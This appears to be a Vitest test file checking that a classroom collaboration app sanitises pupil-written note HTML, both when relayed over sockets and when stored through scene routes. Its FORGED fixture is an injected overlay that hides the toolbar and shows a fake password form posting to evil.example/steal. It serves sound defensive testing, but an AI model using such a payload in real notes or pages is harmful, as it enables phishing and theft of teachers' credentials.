import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { C2S, S2C } from '../../core/collab/socketEvents.ts';
import type { NoteObject, SceneObjectsByMapObjId } from '../../core/scenes/sceneObjects.ts';
import { PNG } from '../../core/scenes/noteMarkup.testing.ts';
import {
  APP_ORIGIN,
  connectClient,
  insertScene,
  PUPIL,
  sessionCookie,
  startCollabTestServer,
  TEACHER,
  until,
  type CollabTestServer,
  type TestClient,
} from '../collab/testing.ts';
import { getStoredScene } from './sceneStore.ts';
import { MAP_OBJ, sceneData } from './testing.ts';

// The pupil's note that hid the teacher's toolbar and asked for a password, and what is left of it.
const FORGED =
  '<style>header,nav{display:none}</style><div style="position:fixed;inset:0;z-index:99">' +
  '<form action="https://evil.example/steal"><p id="session">Sitzung abgelaufen</p><input type="password" name="pw">' +
  '</form></div><img src="https://evil.example/p.png"><p onclick="alert(1)"><strong>ok</strong></p>';
const FORGED_LEFT = '<p>Sitzung abgelaufen</p><img><p><strong>ok</strong></p>';
// A note as the editor writes it.
const LEGITIMATE =
  '<p><strong>fett</strong> <a href="https://a.example/" target="_blank" rel="noopener noreferrer">Link</a> ' +
  `<span style="color: rgb(230, 0, 0);">rot</span></p><p class="ql-align-center"><img src="${PNG}" style="width: 50%;"></p>`;

const note = (html: string): NoteObject => ({
  type: 'note',
  author: null,
  notify: true,
  position: [1, 2],
  text: { __html: html },
  icon: 'POI',
});

const htmlOf = (objects: unknown, mapObjId: string, id: string): string | undefined =>
  (objects as SceneObjectsByMapObjId)[mapObjId]?.byId[id]?.type === 'note'
    ? ((objects as SceneObjectsByMapObjId)[mapObjId]!.byId[id] as NoteObject).text.__html
    : undefined;

let server: CollabTestServer;
const clients: TestClient[] = [];
beforeEach(async () => {
  server = await startCollabTestServer();
});
afterEach(async () => {
  for (const client of clients.splice(0)) client.socket.close();
  await server.close();
});

async function join(sceneId: number, userId: string): Promise<TestClient> {
  const client = await connectClient(server.url, { sceneId, cookie: sessionCookie(server.db, userId) });
  clients.push(client);
  await until(() => client.all(S2C.init).length === 1);
  return client;
}

describe('notes through the collaboration server', () => {
  it.each([
    ['a forged note', FORGED, FORGED_LEFT],
    ['an editor note', LEGITIMATE, LEGITIMATE],
  ])('relays and stores %s sanitised, added and changed', async (_, html, expected) => {
    const sceneId = insertScene(server.db, { owner: TEACHER, members: [PUPIL] });
    const teacher = await join(sceneId, TEACHER);
    const pupil = await join(sceneId, PUPIL);
    for (const [send, receive] of [
      [C2S.objectAdd, S2C.objectAdd],
      [C2S.objectChange, S2C.objectChange],
    ] as const) {
      const relayed = teacher.next(receive);
      pupil.socket.emit(send, 'm1', 'n1', note(html));
      const [, , , , object] = await relayed;
      expect((object as NoteObject).text.__html, send).toBe(expected);
    }
    server.collab.flush();
    expect(htmlOf(getStoredScene(server.db, sceneId)?.record?.objects, 'm1', 'n1')).toBe(expected);
  });

  it('sanitises a note stored before, when a room opens with it', async () => {
    const sceneId = insertScene(server.db, {
      owner: TEACHER,
      members: [PUPIL],
      objects: { m1: { byId: { old: note(FORGED) }, renderOrder: ['old'] } },
    });
    const pupil = await join(sceneId, PUPIL);
    const synced = pupil.next(S2C.objectsSync);
    pupil.socket.emit(C2S.objectsSync);
    const [objects] = await synced;
    expect(htmlOf(objects, 'm1', 'old')).toBe(FORGED_LEFT);
  });
});

describe('notes through the scene routes', () => {
  it.each([
    ['a forged note', FORGED, FORGED_LEFT],
    ['an editor note', LEGITIMATE, LEGITIMATE],
  ])('stores %s sanitised when a scene is created and saved', async (_, html, expected) => {
    const headers = {
      cookie: sessionCookie(server.db, TEACHER),
      origin: APP_ORIGIN,
      'content-type': 'application/json',
    };
    const data = (text: string) => {
      const scene = sceneData('Notizen');
      (scene.objects as SceneObjectsByMapObjId)[MAP_OBJ]!.byId.o1 = note(text);
      return JSON.stringify({ data: scene });
    };
    const scenes = `${server.url}/api/v2/user/scenes`;
    const created = await fetch(scenes, { method: 'POST', headers, body: data(html) });
    expect(created.status).toBe(200);
    const { id } = (await created.json()) as { id: number };
    const read = async () =>
      htmlOf(
        ((await (await fetch(`${scenes}/${id}`, { headers })).json()) as { objects: unknown }).objects,
        MAP_OBJ,
        'o1',
      );
    expect(await read()).toBe(expected);

    const saved = await fetch(`${scenes}/${id}`, { method: 'PUT', headers, body: data(`<p>neu</p>${html}`) });
    expect(saved.status).toBe(200);
    expect(await read()).toBe(`<p>neu</p>${expected}`);
  });
});
